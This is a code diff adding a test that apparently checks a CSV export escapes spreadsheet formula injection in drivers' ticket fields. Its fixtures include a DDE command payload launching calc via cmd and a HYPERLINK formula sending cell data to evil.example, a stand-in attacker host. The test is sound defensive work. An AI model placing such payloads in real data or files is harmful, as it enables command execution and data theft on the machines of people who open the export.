@@ -140,6 +140,29 @@ for (const engine of engines) {
       ]);
     });
 
+    it("exports a driver's text that a spreadsheet would run as a formula as plain text in CSV", async () => {
+      const { token } = await signedInUser(service, { first_name: "=cmd|' /C calc'!A0", last_name: 'Reyes' });
+      const formulas = {
+        bol_number: '=HYPERLINK("http://evil.example/?"&A1,"Open")',
+        outbound_ticket_number: '+1+1',
+        inbound_ticket_number: '-2+3',
+        fields: '@SUM(A1:A9)',
+        bol_truck_number: '\t=1+1',
+      };
+      await submitTicket(service, token, formulas);
+      const profile = await service.request('user_profile/', { token });
+      const answer = await download(`format=csv&driver=${profile.body.data.id}`);
+      const [, row = []] = csvRows((await answer.text()).replaceAll('""', '"'));
+      assert.deepEqual([row[2], row[3], row[4], row[5], row[7], row[9]], [
+        "'=cmd|' /C calc'!A0 Reyes",
+        `'${formulas.bol_number}`,
+        "'+1+1",
+        "'-2+3",
+        "'@SUM(A1:A9)",
+        "'\t=1+1",
+      ]);
+    });
+
     it('exports only the header row when no ticket matches', async () => {
       const answer = await download('format=csv&contract=no-such-contract');
       assert.equal(answer.status, 200);
